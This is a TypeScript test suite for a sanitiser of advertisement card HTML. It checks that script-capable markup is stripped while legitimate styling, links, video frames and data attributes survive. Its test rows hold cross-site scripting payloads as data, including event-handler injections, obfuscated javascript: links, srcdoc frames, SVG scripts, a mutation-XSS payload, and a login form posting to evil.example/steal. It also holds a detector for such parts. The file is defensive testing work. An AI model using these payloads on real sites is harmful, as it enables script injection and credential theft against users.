/*
 * Feeds hostile and ordinary card HTML to the sanitiser and inspects the result as parsed
 * elements, not as text, so that the order or quoting of attributes does not matter. One half
 * shows that nothing able to run script is left while the readers' text survives; the other shows
 * that the styles, links, frames and data attributes of a real card come through. The detector of
 * hostile parts is written separately from the sanitiser's own patterns, so a mistake in those is
 * not repeated in the check. The frame origin rule is also tested directly, with the app's origin
 * passed in.
 */
import { FRAME_SANDBOX, isOutsideFrame, sanitizeCardHtml } from './sanitize-card-html';

/**
 * The holder stays outside the document, and queries on it search its descendants, so a card's
 * outermost element is found like any other.
 */
function parse(html: string): HTMLElement {
  const holder = document.createElement('div');
  holder.innerHTML = html;
  return holder;
}

/** Everything in a piece of HTML that can run script or load a frame that is not plain https. */
function hostileParts(html: string): string[] {
  // Labels are collected instead of a yes or no, so a failing comparison with the empty list names
  // each part that was left.
  const found: string[] = [];
  for (const el of parse(html).querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase();
    if (['script', 'object', 'embed', 'base', 'meta', 'link', 'frame'].includes(tag)) found.push(`<${tag}>`);
    // A frame without a src counts as hostile too: the missing attribute becomes an empty string,
    // which does not match. That is how a frame with nothing but srcdoc is caught.
    if (tag === 'iframe' && !/^https:\/\//.test(el.getAttribute('src') ?? '')) found.push('iframe without https');
    for (const attr of el.attributes) {
      // Browsers skip tabs and line breaks inside a scheme and ignore its case, so the value is
      // compared without them: " JaVa", a tab and "ScRiPt:alert(1)" become "javascript:alert(1)".
      const value = attr.value.replace(/[\s\u0000-\u001f]/g, '').toLowerCase();
      if (attr.name.startsWith('on')) found.push(`${tag}[${attr.name}]`);
      if (attr.name === 'srcdoc') found.push(`${tag}[srcdoc]`);
      // Every attribute is tested, not just href and src, which covers data-url and data-video,
      // whose values the app may open later.
      if (/^(javascript|vbscript|data|blob|file):/.test(value) && attr.name !== 'style') {
        // Twelve characters are enough to recognise the address: "javascript:alert(1)" is reported
        // as "javascript:a".
        found.push(`${tag}[${attr.name}=${value.slice(0, 12)}]`);
      }
    }
  }
  return found;
}

describe('sanitizeCardHtml', () => {
  // Each row holds a label, the HTML and the text that must remain.
  it.each([
    ['a script element', '<p>Testannons</p><script>window.__hacked=1</script>', 'Testannons'],
    ['an onerror handler on a picture', '<img src="x" onerror="window.__hacked=2"><p>Testannons</p>', 'Testannons'],
    ['handlers on a card body', '<div class="body" onclick="x()" onmouseover="x()" onpointerdown="x()">Testannons</div>', 'Testannons'],
    ['a javascript: link', '<a href="javascript:window.__hacked=3">Testannons</a>', 'Testannons'],
    ['a javascript: link hidden with case, entities and a tab', '<a href=" JaVa&#x09;ScRiPt:alert(1)">Testannons</a>', 'Testannons'],
    ['a frame with srcdoc', '<iframe srcdoc="<script>parent.__hacked=4</script>"></iframe><p>Testannons</p>', 'Testannons'],
    ['a frame with a javascript: source', '<iframe src="javascript:alert(1)"></iframe><p>Testannons</p>', 'Testannons'],
    ['a frame over plain http', '<iframe src="http://video.example/embed/1"></iframe><p>Testannons</p>', 'Testannons'],
    ['svg with a script inside', '<svg><script>window.__hacked=5</script><circle r="2"></circle></svg><p>Testannons</p>', 'Testannons'],
    ['svg with an onload handler', '<svg onload="window.__hacked=6"><circle r="2"></circle></svg><p>Testannons</p>', 'Testannons'],
    ['an svg link to javascript:', '<svg><a xlink:href="javascript:alert(1)"><text>Testannons</text></a></svg>', 'Testannons'],
    ['a data: page as link', '<a href="data:text/html,<script>alert(1)</script>">Testannons</a>', 'Testannons'],
    ['a form posting to javascript:', '<form action="javascript:alert(1)"><button formaction="javascript:alert(2)">Testannons</button></form>', 'Testannons'],
    ['object and embed', '<object data="evil.swf"></object><embed src="evil.swf"><p>Testannons</p>', 'Testannons'],
    ['a base and a refresh', '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=javascript:alert(1)"><p>Testannons</p>', 'Testannons'],
    ['a javascript: address for the outside-link contract', '<span class="link" data-url="javascript:alert(1)" data-id="4">Testannons</span>', 'Testannons'],
    ['a javascript: video for the image viewer', '<div class="bd_slider"><div><img src="https://x.se/a.jpg" data-video="javascript:alert(1)"></div></div><p>Testannons</p>', 'Testannons'],
    ['a toggle handler on details', '<details open ontoggle="alert(1)"><summary>Testannons</summary></details>', 'Testannons'],
    ['mutation through math and style', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math><p>Testannons</p>', 'Testannons'],
  ])('removes %s and keeps the text', (_label, html, text) => {
    const clean = sanitizeCardHtml(html);
    expect(hostileParts(clean)).toEqual([]);
    // Without this second check a sanitiser that returned nothing at all would pass.
    expect(parse(clean).textContent).toContain(text);
  });

  it('leaves nothing hostile of the test advertisement but its text', () => {
    const card =
      '<div class="ad" data-id="9001" data-url="" style="background:#fff;">' +
      '<div class="top_left"><h2>Testannons</h2></div>' +
      '<div class="body"><p>Testannons – den här annonsen bär kod som appen ska rensa bort.</p>' +
      '<script>window.__hacked=1</script><img src="x" onerror="window.__hacked=2">' +
      '<a href="javascript:window.__hacked=3">länk</a>' +
      '<iframe srcdoc="<script>parent.__hacked=4</script>"></iframe>' +
      '<svg><script>window.__hacked=5</script></svg></div>' +
      '<div class="bottom_right">Testannons</div></div>';
    const clean = parse(sanitizeCardHtml(card));
    // The cleaned HTML is written out and parsed once more here, so markup that turns hostile only
    // on a second parsing would be found as well.
    expect(hostileParts(clean.innerHTML)).toEqual([]);
    expect(clean.querySelector('.ad')?.getAttribute('data-id')).toBe('9001');
    expect(clean.querySelector('.ad .top_left h2')?.textContent).toBe('Testannons');
  });

  describe('keeps the server\u2019s styles and links, and nothing that reaches beyond the card', () => {
    it('keeps a style element that opens a card, and inline styles', () => {
      // An HTML parser moves a style element that comes first into the head, and the sanitiser
      // returns the body; FORCE_BODY is what keeps the sheet with its card.
      const clean = parse(sanitizeCardHtml('<style>.kampanj h2 {color: #c00;}</style><div class="kampanj" style="padding:20px"><h2>Rea</h2></div>'));
      expect(clean.querySelector('style')?.textContent).toBe('.kampanj h2 {color: #c00;}');
      expect(clean.querySelector('.kampanj')?.getAttribute('style')).toBe('padding:20px');
    });

    // The hook adds noopener to the tokens already there: no rel gives "noopener", and "nofollow"
    // gives "nofollow noopener".
    it.each([
      ['_blank', undefined, 'noopener'],
      ['_system', 'nofollow', 'nofollow noopener'],
    ])('keeps a link\u2019s target %s, with noopener among its rel (%s)', (target, rel, kept) => {
      const relAttr = rel ? ` rel="${rel}"` : '';
      const link = parse(sanitizeCardHtml(`<a href="https://example.se/" target="${target}"${relAttr}>Läs</a>`)).querySelector('a')!;
      expect([link.getAttribute('target'), link.getAttribute('rel')]).toEqual([target, kept]);
    });

    // The two are treated differently: the form is a forbidden tag, whose children move up into
    // its place, while the password field is removed by a hook that trims and lowercases the type,
    // so "Password" is caught too.
    it('drops a form, keeping its texts, and a password field altogether', () => {
      const card =
        '<div class="ad"><form method="post" action="https://evil.example/steal"><label>E-post <input name="email"></label>' +
        '<input type="Password" name="pin"><button formaction="https://evil.example/2">Logga in</button></form></div>';
      const clean = parse(sanitizeCardHtml(card));
      expect(clean.querySelector('form, [type="password" i], [type="Password"], [formaction]')).toBeNull();
      expect(clean.querySelector('input[name="email"]')).not.toBeNull();
      // The space comes from the label's own text before the input, which adds no text itself.
      expect(clean.textContent).toBe('E-post Logga in');
    });

    // An entry is judged by its first word and kept whole, so "autoplay 'self'" keeps its origin
    // and "geolocation *" goes. When no entry is left the attribute remains, empty, which is why
    // the first row expects an empty string and not null.
    it.each([
      ['geolocation; camera; microphone; clipboard-read; payment', ''],
      ['autoplay; fullscreen; encrypted-media; picture-in-picture; camera', 'autoplay; fullscreen; encrypted-media; picture-in-picture'],
      ["autoplay 'self'; geolocation *", "autoplay 'self'"],
    ])('keeps only what an embedded player needs of a frame\u2019s allow %j', (allow, kept) => {
      const frame = parse(sanitizeCardHtml(`<iframe src="https://player.example/1" allow="${allow}"></iframe>`)).querySelector('iframe')!;
      expect(frame.getAttribute('allow')).toBe(kept);
    });

    it.each([
      ['a player without a sandbox', '<iframe src="https://player.example/1"></iframe>'],
      ['a sandbox that allows top navigation', '<iframe src="https://player.example/1" sandbox="allow-top-navigation allow-scripts allow-forms"></iframe>'],
      ['an empty sandbox', '<iframe src="https://player.example/1" sandbox=""></iframe>'],
    ])('gives %s the players\u2019 sandbox, which never navigates the app', (_label, html) => {
      const frame = parse(sanitizeCardHtml(html)).querySelector('iframe')!;
      // The card's own sandbox has no influence, whether missing, wider or empty: the hook writes
      // the constant over it.
      expect(frame.getAttribute('sandbox')).toBe(FRAME_SANDBOX);
      // Sorted, as the order of the tokens has no meaning. The full list is compared, so adding a
      // permission to the constant fails here until it is listed too.
      expect(FRAME_SANDBOX.split(' ').sort()).toEqual(
        ['allow-popups', 'allow-popups-to-escape-sandbox', 'allow-presentation', 'allow-same-origin', 'allow-scripts'],
      );
    });

    it.each([
      ['https://player.example/embed/1', 'https://localhost', true],
      ['https://localhost/index.html', 'https://localhost', false],
      ['HTTPS://LOCALHOST:443/', 'https://localhost', false],
      ['https://localhost:8443/', 'https://localhost', true],
      ['http://player.example/1', 'http://localhost:8100', false],
      ['https://', 'https://localhost', false],
    ])('takes a frame of %s in an app served from %s as a player of another site: %s', (src, origin, outside) => {
      // The origin is passed in, since the default is that of the page running the tests.
      expect(isOutsideFrame(src, origin)).toBe(outside);
    });

    it.each(['follow_css', 'app_css', 'zoom_css'])('takes the app\u2019s own element id %s from server HTML', (id) => {
      const clean = parse(sanitizeCardHtml(`<div id="${id}">Följ Följer</div><style id="${id}">.x{}</style><p id="rubrik">R</p>`));
      // Three elements carry an id, and the two with the app's lose it but stay in place; the one
      // left shows that other ids are not touched.
      expect(clean.querySelectorAll('[id]')).toHaveLength(1);
      expect(clean.querySelector('#rubrik')).not.toBeNull();
    });

    it('loads no outside style sheet', () => {
      expect(parse(sanitizeCardHtml('<link rel="stylesheet" href="https://cdn.example/x.css"><p>Text</p>')).querySelector('link')).toBeNull();
    });
  });

  describe('a real card', () => {
    const card =
      '<div class="ad" data-id="812" data-url="https://www.norrvallabil.se/kampanj" lang="sv" style="background:#ffffff;border-radius:24px;">' +
      '<div style="display:flex;align-items:center;">' +
      '<span class="ad_customer" data-id="12"><img src="https://norrvalladirekt.se/uploads/logo-bil.png" alt="" style="width:80px;">' +
      '<b>Norrvalla Bil</b><span class="ad_time" datetime="1718452800000">1718452800000</span></span>' +
      '<div class="follow" data-id="12"><span class="c_12_off">Följ</span><span class="c_12_on">Följer</span></div></div>' +
      '<div class="top_left"><h2 style="font-size:44px;">Vårkampanj</h2></div>' +
      '<div class="body"><div class="bd_slider">' +
      '<div><img src="https://norrvalladirekt.se/uploads/bil-1.jpg" data-desc="Nya modeller" data-foto="Anna Berg"></div>' +
      '<div><img src="/uploads/bil-2.jpg" data-desc="Verkstaden" data-foto="Per Lind" data-video="https://norrvalladirekt.se/uploads/bil.mp4"></div>' +
      '</div>' +
      '<iframe src="https://www.youtube.com/embed/abc123" width="1000" height="562" frameborder="0" allow="autoplay; encrypted-media" allowfullscreen></iframe>' +
      '<p>Ring <a href="tel:+46701234567">070-123 45 67</a>, mejla <a href="mailto:info@norrvallabil.se">oss</a> ' +
      'eller läs <a href="https://www.norrvallabil.se/">mer</a>.</p></div>' +
      '<div class="card_actions"><span class="int_add" data-type="event" data-id="33">Evenemang</span>' +
      '<span class="link" data-url="https://www.norrvallabil.se/boka" data-id="812">Boka</span>' +
      '<span class="phone_link" data-number="+46701234567">Ring</span>' +
      '<span class="email_link" data-mail="info@norrvallabil.se">Mejla</span>' +
      '<span class="profile_adress_button" lat="62.3908" long="17.3069">Hitta hit</span>' +
      '<span class="ad_time2" datetime="2021-03-20T20:14Z">2021-03-20T20:14Z</span></div>' +
      '<div class="bottom_right" style="text-align:right;color:#1f6f8b;">Läs mer ›</div></div>';
    // Cleaned once while the tests are being collected and then shared by all of them, so a test
    // here must only read it.
    const clean = parse(sanitizeCardHtml(card));

    // Each selector spells out the attributes that must survive, so losing one gives a count of 0.
    // The slider row expects 2, one picture for each slide. The relative picture address passes
    // because it starts with "/", and the frame's allow list is unchanged because both its entries
    // are among the player features.
    it.each([
      ['.ad[data-id="812"][data-url="https://www.norrvallabil.se/kampanj"][lang="sv"]', 1],
      ['.ad[style="background:#ffffff;border-radius:24px;"]', 1],
      ['.ad_customer[data-id="12"] img[src="https://norrvalladirekt.se/uploads/logo-bil.png"][style]', 1],
      ['.ad_time[datetime="1718452800000"]', 1],
      ['.ad_time2[datetime="2021-03-20T20:14Z"]', 1],
      ['.follow[data-id="12"] .c_12_off', 1],
      ['.follow[data-id="12"] .c_12_on', 1],
      ['h2[style="font-size:44px;"]', 1],
      ['.bd_slider > div > img[data-desc][data-foto]', 2],
      ['img[src="/uploads/bil-2.jpg"][data-video="https://norrvalladirekt.se/uploads/bil.mp4"]', 1],
      ['iframe[src="https://www.youtube.com/embed/abc123"][allowfullscreen][allow="autoplay; encrypted-media"][width="1000"]', 1],
      ['a[href="tel:+46701234567"]', 1],
      ['a[href="mailto:info@norrvallabil.se"]', 1],
      ['a[href="https://www.norrvallabil.se/"]', 1],
      ['.int_add[data-type="event"][data-id="33"]', 1],
      ['.link[data-url="https://www.norrvallabil.se/boka"][data-id="812"]', 1],
      ['.phone_link[data-number="+46701234567"]', 1],
      ['.email_link[data-mail="info@norrvallabil.se"]', 1],
      ['.profile_adress_button[lat="62.3908"][long="17.3069"]', 1],
      ['.bottom_right[style]', 1],
    ])('keeps %s', (selector, count) => {
      expect(clean.querySelectorAll(selector)).toHaveLength(count);
    });

    it('keeps its text', () => {
      // Compared with the untouched card's text, so a lost, added or moved word anywhere fails,
      // even in elements that no selector above names.
      expect(clean.textContent).toBe(parse(card).textContent);
    });
  });
});
